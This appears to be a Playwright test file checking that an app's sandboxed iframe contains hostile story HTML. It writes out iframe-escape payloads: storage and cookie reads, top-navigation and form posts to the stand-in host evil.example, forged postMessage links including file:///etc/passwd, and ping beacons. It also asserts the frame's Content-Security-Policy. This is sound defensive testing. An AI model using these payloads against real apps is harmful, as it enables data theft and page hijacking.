import { expect, type FrameLocator, test } from "./fixtures";
import {
  connectedPushToken,
  NORTHWIND,
  olderStories,
  pushedScreen,
  sendPush,
  setStoryBody,
  signInToHome,
} from "./storySupport";
import { expectRoute, expectSettled, resetSimulator, WITHDRAWN_ORGANIZATION, watchConsole } from "./support";

test.beforeEach(async ({ request }) => resetSimulator(request));

/**
 * The .example domain is reserved and does not resolve, so the route handler in the test answers
 * for this host. The pattern of expected console messages below spells the host out and has to
 * change with it.
 */
const EVIL = "https://evil.example";

/** A probe writes what it managed into #r; "blocked" means the frame stopped it. */
const probe = (attempt: string) =>
  `<div id="r">pending</div><script>
    const r = document.getElementById("r");
    try { r.textContent = (function () { ${attempt} })(); } catch (e) { r.textContent = "blocked"; }
  </script>`;

interface HostileCase {
  name: string;
  body: string;
  /** What the probe should write into #r. */
  result?: string;
  /** A link the reader follows inside the frame. */
  click?: string;
  /** Where that link may open, outside the app. */
  opensOutside?: string;
  /** An address that link hands to the phone (mailto:, tel:). */
  hands?: string;
  /** The reader presses back once, which leaves the story. */
  back?: true;
  /** Nothing at all reaches the outside host, but the page the link opens. */
  quiet?: true;
}

const cases: HostileCase[] = [
  {
    name: "reads the app's page",
    body: probe('return parent.document.body.innerHTML.length > 0 ? "leaked" : "blocked";'),
    result: "blocked",
  },
  {
    name: "reads the app's local storage",
    body: probe('localStorage.getItem("tarnel.pushDeviceToken"); return "leaked";'),
    result: "blocked",
  },
  {
    name: "reads the app's storage through its parent",
    body: probe('return parent.localStorage.length >= 0 ? "leaked" : "blocked";'),
    result: "blocked",
  },
  {
    name: "reads cookies",
    body: probe(
      'document.cookie = "probe=1"; return document.cookie.includes("probe") ? "leaked" : "blocked";',
    ),
    result: "blocked",
  },
  {
    name: "opens the app's database",
    body: probe('indexedDB.open("probe"); return "leaked";'),
    result: "blocked",
  },
  {
    name: "moves the app away",
    body: probe(`top.location.href = "${EVIL}/top"; return "leaked";`),
    result: "blocked",
  },
  {
    name: "opens a window",
    body: probe(`return window.open("${EVIL}/popup") ? "leaked" : "blocked";`),
    result: "blocked",
  },
  {
    name: "posts a form elsewhere",
    body: `<form id="f" action="${EVIL}/collect" method="post"><input name="a" value="1"></form>${probe(
      'document.getElementById("f").submit(); return "submitted";',
    )}`,
  },
  {
    name: "refreshes to another site",
    body: `<meta http-equiv="refresh" content="0;url=${EVIL}/refresh"><p>Refreshing</p>`,
  },
  {
    name: "runs a javascript: link",
    body: `<a id="l" href="javascript:top.location='${EVIL}/js'">Open</a>`,
    click: "#l",
  },
  {
    name: "targets the top with a link",
    body: `<a id="l" target="_top" href="${EVIL}/top-link">Open</a>`,
    click: "#l",
    opensOutside: `${EVIL}/top-link`,
  },
  {
    name: "asks the app to open a script or file address",
    body: probe(
      'for (const href of ["javascript:alert(1)", "file:///etc/passwd", "intent://x#Intent;end"]) parent.postMessage({ type: "tarnel-story-navigate", href }, "*"); return "sent";',
    ),
    result: "sent",
  },
  {
    name: "posts the frame's own link message",
    body: probe(
      `parent.postMessage({ type: "tarnel-story-navigate", href: "${EVIL}/forged" }, "*"); return "sent";`,
    ),
    result: "sent",
  },
  {
    name: "posts a link message on a tap on plain text",
    body: `<p id="t">Plain text</p><script>document.addEventListener("click", () => parent.postMessage({ type: "tarnel-story-navigate", href: "${EVIL}/tap" }, "*"));</script>`,
    click: "#t",
  },
  {
    name: "passes a tap on plain text off as a tap on its link",
    body: `<p id="t">Plain text</p><script>
      const fake = document.createElement("a");
      fake.href = "${EVIL}/fake";
      Element.prototype.closest = () => fake;
      Element.prototype.getAttribute = () => "${EVIL}/fake";
      MessagePort.prototype.postMessage = function () { parent.postMessage({ type: "tarnel-story-navigate", href: "${EVIL}/port" }, "*"); };
    </script>`,
    click: "#t",
  },
  {
    name: "follows its own link by script",
    body: `<a id="l" href="${EVIL}/scripted">Open</a><script>setTimeout(() => document.getElementById("l").click(), 0);</script>`,
    click: "#l",
    opensOutside: `${EVIL}/scripted`,
  },
  {
    name: "fills the history",
    body: probe(
      'for (let i = 0; i < 30; i += 1) history.pushState({ i }, "", "#p" + i); location.hash = "h"; return "pushed";',
    ),
    result: "pushed",
    back: true,
  },
  {
    name: "prefetches, preconnects and pings another host",
    body: `<link rel="prefetch" href="${EVIL}/prefetch"><link rel="prefetch" as="script" href="${EVIL}/prefetch-script"><link rel="prefetch" as="style" href="${EVIL}/prefetch-style"><link rel="preconnect" href="${EVIL}"><link rel="dns-prefetch" href="${EVIL}"><a id="l" ping="${EVIL}/ping" href="${EVIL}/pinged">Read</a>`,
    click: "#l",
    opensOutside: `${EVIL}/pinged`,
    quiet: true,
  },
  {
    name: "links to a bare host",
    body: `<a id="l" href="${EVIL}">Home</a>`,
    click: "#l",
    opensOutside: `${EVIL}/`,
  },
  {
    name: "links to an e-mail address",
    body: `<a id="l" href="mailto:news@northwind.example">Write to us</a>`,
    click: "#l",
    hands: "mailto:news@northwind.example",
  },
  {
    name: "claims an enormous height",
    body: probe(
      'window.extents.postMessage(1e12); parent.postMessage({ type: "tarnel-story-extents", height: "99999999" }, "*"); return "sent";',
    ),
    result: "sent",
  },
  // Last: the browser's prompt for a phone handler can hold the page's input for the cases after it.
  {
    name: "links to a phone number",
    body: `<a id="l" href="tel:+15551234567">Call us</a>`,
    click: "#l",
    hands: "tel:+15551234567",
  },
];

/**
 * The text check retries, so the initial "pending" is passed over until the probe has written its
 * result.
 */
async function expectResult(frame: FrameLocator, expected: string): Promise<void> {
  await expect(frame.locator("#r")).toHaveText(expected);
}

test("hostile story bodies stay inside their frame and the app keeps working", async ({
  page,
  request,
  context,
}) => {
  test.setTimeout(120_000);
  const console = watchConsole(page);
  await signInToHome(page, request, "Northwind Logistics");
  const appUrl = page.url();
  const token = await connectedPushToken(page, request);
  const articles = (await olderStories(request, NORTHWIND)).filter(
    (s) => s.typeId === 1 && s.externalUrl === null && s.title !== "",
  );
  const evilRequests: { url: string; method: string; fromApp: boolean }[] = [];
  await context.route(`${EVIL}/**`, (route) => {
    const request = route.request();
    let fromApp = false;
    try {
      fromApp = request.frame() === page.mainFrame() && request.isNavigationRequest();
    } catch {
      // A page opened outside the app has no frame yet.
    }
    evilRequests.push({ url: request.url(), method: request.method(), fromApp });
    return route.fulfill({ contentType: "text/html", body: "<p id='evil'>Elsewhere</p>" });
  });
  const outsidePages: string[] = [];
  context.on("page", (opened) => outsidePages.push(opened.url() || "about:blank"));
  const handed: string[] = [];
  page.on("request", (sent) => {
    if (/^(mailto|tel):/.test(sent.url())) handed.push(sent.url());
  });

  for (const [index, hostile] of cases.entries()) {
    await test.step(hostile.name, async () => {
      const story = articles[index];
      await setStoryBody(request, story.id, hostile.body);
      const before = outsidePages.length;
      const evilBefore = evilRequests.length;
      const handedBefore = handed.length;
      await sendPush(request, token, story.id);
      await expectRoute(page, "/home/notification");
      const screen = pushedScreen(page);
      await expect(screen.getByRole("heading", { level: 1, name: story.title })).toBeVisible();
      const frame = screen.frameLocator("iframe");
      if (hostile.result !== undefined) await expectResult(frame, hostile.result);
      if (hostile.click !== undefined) {
        // Tapped as a reader would: once the story has loaded and its link shows.
        const link = frame.locator(hostile.click);
        await expect(link).toBeVisible();
        await expect(screen.getByRole("progressbar", { name: "Loading the story" })).toHaveCount(0);
        await expectSettled(screen);
        // A link that opens outside does so at once; waiting longer only hides a lost click. A click that
        // cannot land fails first, on its own.
        const opened = hostile.opensOutside ? context.waitForEvent("page", { timeout: 15_000 }) : null;
        await link.click({ timeout: 5_000 });
        const outside = await opened;
        if (outside) {
          await expect.poll(() => outside.url()).toBe(hostile.opensOutside);
          await outside.close();
        }
      }
      if (hostile.hands !== undefined)
        await expect.poll(() => handed.slice(handedBefore)).toEqual([hostile.hands]);
      // Give anything the story started a moment to happen.
      await page.waitForTimeout(300);
      const box = await screen.locator("iframe").boundingBox();
      expect(box?.height ?? 0).toBeLessThanOrEqual(50_000);
      expect(page.url()).toBe(appUrl);
      expect(outsidePages.length - before).toBe(hostile.opensOutside ? 1 : 0);
      expect(evilRequests.filter((r) => r.fromApp || r.method === "POST")).toEqual([]);
      if (hostile.quiet) {
        const reached = evilRequests.slice(evilBefore).map((r) => r.url);
        expect(reached.filter((url) => url !== hostile.opensOutside)).toEqual([]);
      }
      if (hostile.hands === undefined) expect(handed.length).toBe(handedBefore);
      await expectRoute(page, "/home/notification");
      // After a hand-off the browser's prompt for the phone's handler may hold the page's input: back, then.
      if (hostile.back || hostile.hands !== undefined) {
        await page.evaluate(() => history.back());
      } else {
        await screen.getByRole("button", { name: "Close" }).click();
      }
      await expectRoute(page, "/home");
    });
  }

  // The app's own data survived: after a restart the user is still signed in.
  await page.goto("/");
  await expectRoute(page, "/home");
  await expect(page.getByRole("tab", { name: "Notifications" })).toBeVisible();
  // The browser reports what it blocked in the frame; nothing else went wrong.
  const blocked =
    /sandboxed|Blocked (opening|form submission)|Unsafe attempt to initiate navigation|Framing 'https:\/\/evil\.example\/' violates the following Content Security Policy/;
  const rest = console.problems.filter((line) => !blocked.test(line));
  console.problems.splice(0, console.problems.length, ...rest);
  console.expectNone([WITHDRAWN_ORGANIZATION]);
});

test("the frame document carries its own policy and refuses to be framed elsewhere", async ({ request }) => {
  const response = await request.get("/story-frame.html");
  expect(response.ok()).toBe(true);
  // A missing header becomes an empty string, so the checks below fail with a readable message.
  const policy = response.headers()["content-security-policy"] ?? "";
  // A sandbox policy sent as a header holds even when the document is opened directly instead of
  // in the app's iframe. A document sandboxed without allow-same-origin gets an opaque origin,
  // where reading localStorage or cookies throws.
  expect(policy).toContain("sandbox allow-scripts");
  expect(policy).toContain("frame-ancestors 'self'");
  expect(policy).toContain("form-action 'none'");
  expect(policy).toContain("connect-src 'none'");
});
